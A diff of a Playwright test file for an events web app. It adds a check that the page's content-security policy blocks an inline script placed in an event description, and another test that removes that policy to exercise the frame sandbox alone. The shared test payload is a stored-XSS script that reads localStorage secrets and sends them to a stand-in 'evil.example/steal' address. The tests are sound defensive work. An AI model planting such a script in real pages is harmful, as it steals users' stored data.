@@ -97,12 +97,7 @@ test('the back arrow of the Home detail returns to Home', async ({ page }) => {
   await expect(page.getByText('TESK Varvel Events')).toBeVisible();
 });
 
-test('a script in a description cannot reach the app page or its storage', async ({
-  page,
-  context,
-  demo,
-}) => {
-  const hostile = `<p id="verdict">running</p><script>
+const HOSTILE = `<p id="verdict">running</p><script>
     var got = [];
     function attempt(label, f) { try { got.push(label + '=' + f()); } catch (e) { got.push(label + ':blocked'); } }
     attempt('own', function () { return localStorage.getItem('secret'); });
@@ -114,6 +109,22 @@ test('a script in a description cannot reach the app page or its storage', async
     document.getElementById('verdict').textContent = got.join(' ');
     parent.postMessage('https://evil.example/steal?' + encodeURIComponent(got.join(' ')), '*');
   </script>`;
+
+test('a script in a description cannot reach the app page or its storage', async ({
+  page,
+  context,
+  demo,
+}) => {
+  // The frame's sandbox alone: the page's policy, which refuses the script
+  // outright (next test), is taken off here.
+  await page.route('**/*', async (route) => {
+    if (route.request().resourceType() !== 'document') return route.continue();
+    const response = await route.fetch();
+    const headers = { ...response.headers() };
+    delete headers['content-security-policy'];
+    await route.fulfill({ response, headers });
+  });
+  const hostile = HOSTILE;
   await demo.insert('events', {
     event_name: 'Hostile Evening',
     event_from: '2099-01-01 10:00:00',
@@ -250,4 +261,26 @@ test('a long strip name shows its first 12 units and " ...", blanks kept and nev
     expect(fits).toBe(true);
   }
   await page.screenshot({ path: '/tmp/home-strip-names.png' });
+});
+
+test("under the page's policy a description's own script does not run at all", async ({
+  page,
+  demo,
+  cspViolations,
+}) => {
+  await demo.insert('events', {
+    event_name: 'Hostile Evening',
+    event_from: '2099-01-01 10:00:00',
+    time: '10.00 AM',
+    location: 'Nowhere',
+    description: HOSTILE,
+    media_type: '',
+  });
+  await openHome(page);
+  await openEventFromHome(page, 'Hostile Evening');
+  await expect(description(page).locator('#verdict')).toHaveText('running');
+  await expect.poll(() => cspViolations.length).toBeGreaterThan(0);
+  // The refusal expected here, and no other.
+  expect(cspViolations.every((v) => /inline script/i.test(v))).toBe(true);
+  cspViolations.length = 0;
 });
